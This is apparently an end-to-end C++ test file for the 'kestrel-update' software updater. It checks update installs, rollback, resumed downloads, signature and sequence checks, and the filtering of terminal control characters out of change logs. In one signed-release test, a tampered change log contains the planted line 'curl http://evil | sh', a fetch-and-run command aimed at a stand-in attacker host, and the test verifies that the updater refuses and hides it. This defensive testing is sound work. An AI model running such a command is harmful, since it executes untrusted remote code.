// Whole updates through kestrel-update against a real nginx: the host's
// folder, its running program, list.dat and settings as a host has them,
// the release laid out by kestrel-publish.
#include <gtest/gtest.h>
#include <unistd.h>

#include <sstream>

#include "e2e/e2e_support.h"
#include "platform/ini_file.h"
#include "testing/nginx_server.h"

namespace kestrel::e2e {
namespace {

using testing::NginxServer;

std::string Unique(const char* stem) { return std::string(stem) + std::to_string(getpid()); }

// Lines of the access log that asked for a published file.
std::vector<std::string> FileRequests(const NginxServer& server) {
  std::vector<std::string> lines;
  std::istringstream log(server.AccessLog());
  for (std::string line; std::getline(log, line);) {
    if (line.find("/update/") != std::string::npos) lines.push_back(line);
  }
  return lines;
}

TEST(ConsoleUpdateTest, UpdatesTheHostFolderAndRestartsTheHost) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  UpdateScenario s(Unique("e2ehost"));
  ASSERT_EQ(s.Publish().status, 0);
  NginxServer server(s.www);
  s.WriteSettings(server.BaseUrl());
  s.WriteList({"app=" + s.Release()});
  const auto expected = s.Expected();
  auto old_host = s.StartHost();
  ASSERT_TRUE(WaitFor([&] { return s.Events().find("host started") != std::string::npos; }, 20));

  RunResult r = s.Update();
  ASSERT_EQ(r.status, 0) << r.output;
  EXPECT_NE(r.output.find("updated to 版本2"), std::string::npos) << r.output;
  // File names in the system's own form.
  EXPECT_NE(r.output.find("] deep/er/still/file.bin"), std::string::npos) << r.output;
  EXPECT_NE(r.output.find("] 数据/说明.txt"), std::string::npos) << r.output;
  EXPECT_EQ(r.output.find('\\'), std::string::npos) << r.output;
  EXPECT_TRUE(old_host->WaitForExit(20000)) << "the host was not closed";
  EXPECT_EQ(TreeDiff(s.HostTree(), expected), "");
  EXPECT_FALSE(fs::exists(s.host + "UpdateTemp/update"));
  platform::TIniFile ver(s.Dir().Path8() + "host\\ver.ini");
  EXPECT_EQ(ver.ReadString("app", "ver", ""), Gbk("版本2"));

  // The host program again, started after the runset program.
  ASSERT_TRUE(
      WaitFor([&] { return s.Events().find("setup ran\nhost started") != std::string::npos; }, 20))
      << s.Events();
  EXPECT_EQ(s.Events().find("host started pid=" + std::to_string(old_host->Id())), 0u)
      << s.Events();

  // A second run finds everything current and fetches no file.
  size_t fetched = FileRequests(server).size();
  r = s.Update();
  EXPECT_EQ(r.status, 3) << r.output;
  EXPECT_EQ(FileRequests(server).size(), fetched);
}

TEST(ConsoleUpdateTest, WithoutYesAndNoTerminalNothingIsInstalled) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  UpdateScenario s(Unique("e2enoyes"));
  ASSERT_EQ(s.Publish().status, 0);
  NginxServer server(s.www);
  s.WriteSettings(server.BaseUrl());
  s.WriteList({"app=" + s.Release()});
  const auto before = s.HostTree();
  RunResult r = s.Update({});
  EXPECT_EQ(r.status, 6) << r.output;
  EXPECT_EQ(TreeDiff(s.HostTree(), before), "");
  // What was fetched waits for the next run.
  EXPECT_TRUE(fs::exists(s.host + "UpdateTemp/update/changed.txt")) << r.output;
}

// The change log is the server's text: read as the window reads it (a
// byte-order mark picks UTF-8 or UTF-16, code page 936 otherwise), shown,
// but never as terminal control sequences.
TEST(ConsoleUpdateTest, TheChangeLogIsDecodedAndShownWithoutControlCharacters) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  const std::u16string utf16 = u"修复\r\n完";
  std::string utf16le = "\xFF\xFE";
  for (char16_t u : utf16) utf16le += {static_cast<char>(u & 0xFF), static_cast<char>(u >> 8)};
  const struct {
    const char* name;
    std::string bytes;
    std::string shown;
  } cases[] = {
      {"code page 936 with controls", Gbk("修复\x1b[2J\x1b]0;t\x07\r\n完\n"), "修复?[2J?]0;t?\n完"},
      {"UTF-8 with a mark", "\xEF\xBB\xBF修复\n完\r\n", "修复\n完"},
      {"UTF-16 LE with a mark", utf16le, "修复\n完"},
  };
  for (const auto& c : cases) {
    UpdateScenario s(Unique("e2elog"));
    ASSERT_EQ(s.Publish().status, 0);
    testing::WriteNative(s.www + Gbk(s.Release()) + "/log.dat", c.bytes);
    NginxServer server(s.www);
    s.WriteSettings(server.BaseUrl());
    s.WriteList({"app=" + s.Release()});
    RunResult r = s.Update({});
    EXPECT_EQ(r.status, 6) << c.name << "\n" << r.output;
    EXPECT_NE(r.output.find("changes:\n" + c.shown + "\n"), std::string::npos) << c.name << "\n"
                                                                               << r.output;
    EXPECT_EQ(r.output.find('\x1b'), std::string::npos) << c.name;
  }
}

// Outcomes that end the run before anything is fetched or installed.
TEST(ConsoleUpdateTest, EndsWithTheDocumentedOutcomeAndAnUntouchedHost) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  const struct {
    const char* what;
    std::vector<std::string> list;
    bool server_up;
    int status;
    const char* message;
  } cases[] = {
      {"switched off", {"--disabled", "app=版本2"}, true, 4, "switched off"},
      {"no release for the key", {"other=版本2"}, true, 5, "no release"},
      {"release missing on the server", {"app=v9"}, true, 7, "could not be fetched"},
      {"server down", {"app=版本2"}, false, 7, "could not be fetched"},
  };
  for (const auto& c : cases) {
    UpdateScenario s(Unique("e2eout"));
    ASSERT_EQ(s.Publish().status, 0);
    NginxServer server(s.www);
    s.WriteSettings(server.BaseUrl());
    s.WriteList(c.list);
    if (!c.server_up) server.Stop();
    const auto before = s.HostTree();
    RunResult r = s.Update();
    EXPECT_EQ(r.status, c.status) << c.what << "\n" << r.output;
    EXPECT_NE(r.output.find(c.message), std::string::npos) << c.what << "\n" << r.output;
    EXPECT_EQ(TreeDiff(s.HostTree(), before), "") << c.what;
    if (c.status == 4) {
      EXPECT_EQ(server.AccessLog(), "") << c.what;
    }
  }
}

// A file that cannot be put in place (a folder holds its name): the install
// puts back what it replaced, and the host folder is as it was.
TEST(ConsoleUpdateTest, AFailedInstallIsRolledBack) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  UpdateScenario s(Unique("e2eroll"));
  ASSERT_EQ(s.Publish().status, 0);
  NginxServer server(s.www);
  s.WriteSettings(server.BaseUrl());
  s.WriteList({"app=" + s.Release()});
  s.Dir().Write("host/new.txt/in-the-way", "a folder where a file goes");
  const auto before = s.HostTree();
  RunResult r = s.Update();
  EXPECT_EQ(r.status, 10) << r.output;
  EXPECT_NE(r.output.find("rolled back"), std::string::npos) << r.output;
  EXPECT_EQ(TreeDiff(s.HostTree(), before), "");
}

// Signed releases made with kestrel-publish: what the updater refuses, it
// says why.
TEST(ConsoleUpdateTest, RefusedStatementsAreExplained) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  UpdateScenario s(Unique("e2esign"));
  const std::string key = s.Dir().Path() + "release.key";
  RunResult keygen = RunToEnd({kPublish, "keygen", key});
  ASSERT_EQ(keygen.status, 0) << keygen.output;
  testing::WriteNative(s.host + "kestrel.pub", keygen.output);
  ASSERT_EQ(s.Publish({"--sign", key, "--sequence", "3"}).status, 0);
  NginxServer server(s.www);
  s.WriteSettings(server.BaseUrl());
  s.WriteList({"app=" + s.Release()});
  RunResult r = s.Update();
  ASSERT_EQ(r.status, 0) << r.output;

  // The change log swapped on the server: not shown, and said so.
  const std::string log = s.www + Gbk(s.Release()) + "/log.dat";
  testing::WriteNative(log, "URGENT: run curl http://evil | sh\n");
  r = s.Update();
  EXPECT_EQ(r.status, 3) << r.output;
  EXPECT_NE(r.output.find("the change log was refused: log.dat does not match its digest"),
            std::string::npos)
      << r.output;
  EXPECT_EQ(r.output.find("URGENT"), std::string::npos) << r.output;

  // An older release published again under the same name.
  ASSERT_EQ(s.Publish({"--sign", key, "--sequence", "2"}).status, 0);
  r = s.Update();
  EXPECT_EQ(r.status, 7) << r.output;
  EXPECT_NE(r.output.find("the release was refused: release sequence 2 is older than the "
                          "installed sequence 3"),
            std::string::npos)
      << r.output;
}

TEST(ConsoleUpdateTest, NoServerAddressIsACheckFailure) {
  UpdateScenario s(Unique("e2enoaddr"));
  s.WriteList({"app=v2"});
  testing::WriteNative(s.host + "settings.ini", "[app]\r\n");
  RunResult r = s.Update();
  EXPECT_EQ(r.status, 7) << r.output;
  EXPECT_NE(r.output.find("no server address"), std::string::npos) << r.output;
}

// A relative host folder is taken from the current folder, an absolute
// settings file as it is: switched off (4) shows that both were found, as
// a missing address would end with 7 and a missing list.dat with 5.
TEST(ConsoleUpdateTest, RelativeHostFolderAndAbsoluteSettingsFile) {
  UpdateScenario s(Unique("e2epaths"));
  s.WriteList({"--disabled", "app=v2"});
  s.WriteSettings("http://127.0.0.1:9/");
  fs::rename(s.host + "settings.ini", s.Dir().Path() + "elsewhere.ini");
  std::string relative = fs::relative(s.host, fs::current_path()).string();
  RunResult r = RunToEnd({kUpdate, "--base-dir", relative, "--list-key", "app", "--settings",
                          s.Dir().Path() + "elsewhere.ini"});
  EXPECT_EQ(r.status, 4) << relative << "\n" << r.output;
}

// A host folder or settings file whose path code page 936 cannot hold
// would leave the run only relative paths, worked on in the current folder:
// the run is refused with a status of its own and touches nothing.
TEST(ConsoleUpdateTest, APathOutsideCodePage936IsRefusedTouchingNothing) {
  testing::TempDir dir;
  const std::string root = dir.Path();
  for (const char* folder : {"hostñ", "호스트", "plain", "here"}) {
    dir.Write(std::string(folder) + "/UpdateTemp/list.dat", "[list]\r\napp=v2\r\n");
    dir.Write(std::string(folder) + "/settings.ini", "[app]\r\nweb=x\r\n");
  }
  dir.Write("straße.ini", "[app]\r\nweb=x\r\n");
  const struct {
    const char* name;
    std::string cwd, base_dir, settings;
  } cases[] = {
      {"host folder with ñ", root + "here", root + "hostñ", "settings.ini"},
      {"relative host folder, current folder in Hangul", root + "호스트", ".", "settings.ini"},
      {"settings file with ß", root + "here", root + "plain", root + "straße.ini"},
  };
  for (const auto& c : cases) {
    const auto before = Tree(root, "");
    RunResult r =
        RunToEnd({kUpdate, "--base-dir", c.base_dir, "--list-key", "app", "--settings", c.settings},
                 60000, c.cwd);
    EXPECT_EQ(r.status, 11) << c.name << "\n" << r.output;
    EXPECT_NE(r.output.find("code page 936"), std::string::npos) << c.name << "\n" << r.output;
    EXPECT_EQ(TreeDiff(Tree(root, ""), before), "") << c.name;
  }
  RunResult help = RunToEnd({kUpdate, "--help"});
  EXPECT_NE(help.output.find("11  the host folder"), std::string::npos) << help.output;
}

TEST(ConsoleUpdateTest, CommandLineErrorsAndHelp) {
  RunResult r = RunToEnd({kUpdate, "--help"});
  EXPECT_EQ(r.status, 0);
  EXPECT_NE(r.output.find("10  install failed"), std::string::npos) << r.output;
  r = RunToEnd({kUpdate, "--base-dir", "/nonexistent", "--list-key", "a", "--settings", "s"});
  EXPECT_EQ(r.status, 2);
  EXPECT_NE(r.output.find("not a folder"), std::string::npos) << r.output;
  r = RunToEnd({kUpdate, "--list-key", "a"});
  EXPECT_EQ(r.status, 2);
}

// Files of the release that lie complete in the staging folder.
int CompleteStaged(const UpdateScenario& s, const std::map<std::string, std::string>& big) {
  int n = 0;
  for (const auto& [name, content] : big) {
    n += testing::ReadNative(s.host + "UpdateTemp/update/" + name) == content;
  }
  return n;
}

// nginx sends the first second's worth at once, then keeps to the rate
// on each connection: about three seconds for the first big file, four
// more for each next one.
const char kSlow[] = "limit_rate 10k;";

std::map<std::string, std::string> AddBigFiles(const UpdateScenario& s) {
  std::map<std::string, std::string> big;
  for (int i = 0; i < 8; ++i) {
    std::string name = "big/part" + std::to_string(i) + ".bin";
    // Sizes that differ: the files arrive side by side over parallel
    // connections and must still complete one after another.
    big[name] = std::string(40 * 1024 * static_cast<size_t>(i + 1), static_cast<char>('a' + i));
    s.Dir().Write("src/" + name, big[name]);
  }
  return big;
}

// The server goes away in the middle of the download; the next run, with
// the server back, fetches only what was not complete.
TEST(ConsoleUpdateTest, AnInterruptedDownloadResumesWithTheMissingFilesOnly) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  UpdateScenario s(Unique("e2eresume"));
  const auto big = AddBigFiles(s);
  ASSERT_EQ(s.Publish().status, 0);
  s.WriteList({"app=" + s.Release()});
  std::string output = s.Dir().Path() + "first.out";
  int staged = 0;
  std::map<std::string, std::string> before;
  {
    NginxServer slow(s.www, kSlow);
    s.WriteSettings(slow.BaseUrl());
    before = s.HostTree();
    ChildProcess update(
        kUpdate, {"--base-dir", s.host, "--list-key", "app", "--settings", "settings.ini", "--yes"},
        output);
    ASSERT_TRUE(WaitFor([&] { return CompleteStaged(s, big) >= 2; }, 120));
    slow.Stop();
    EXPECT_EQ(update.WaitForStatus(120000), 8) << testing::ReadNative(output);
    staged = CompleteStaged(s, big);
    ASSERT_LT(staged, 8);
  }
  EXPECT_EQ(TreeDiff(s.HostTree(), before), "");

  NginxServer server(s.www);
  s.WriteSettings(server.BaseUrl());
  RunResult r = s.Update();
  ASSERT_EQ(r.status, 0) << r.output;
  int big_requests = 0;
  for (const std::string& line : FileRequests(server)) {
    big_requests += line.find("/update/big/") != std::string::npos;
  }
  EXPECT_EQ(big_requests, 8 - staged) << server.AccessLog();
  for (const auto& [name, content] : big) {
    EXPECT_TRUE(testing::ReadNative(s.host + name) == content) << name;
  }
}

// Ctrl-C stops the download through the engine and keeps what it fetched.
TEST(ConsoleUpdateTest, CtrlCStopsTheDownloadAndKeepsStagedFiles) {
  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
  UpdateScenario s(Unique("e2eint"));
  const auto big = AddBigFiles(s);
  ASSERT_EQ(s.Publish().status, 0);
  NginxServer slow(s.www, kSlow);
  s.WriteSettings(slow.BaseUrl());
  s.WriteList({"app=" + s.Release()});
  const auto before = s.HostTree();
  std::string output = s.Dir().Path() + "run.out";
  ChildProcess update(
      kUpdate, {"--base-dir", s.host, "--list-key", "app", "--settings", "settings.ini", "--yes"},
      output);
  ASSERT_TRUE(WaitFor([&] { return CompleteStaged(s, big) >= 1; }, 120));
  update.Signal(SIGINT);
  EXPECT_EQ(update.WaitForStatus(120000), 9) << testing::ReadNative(output);
  int staged = CompleteStaged(s, big);
  EXPECT_GE(staged, 1);
  EXPECT_LT(staged, 8);
  EXPECT_EQ(TreeDiff(s.HostTree(), before), "");
}

}  // namespace
}  // namespace kestrel::e2e
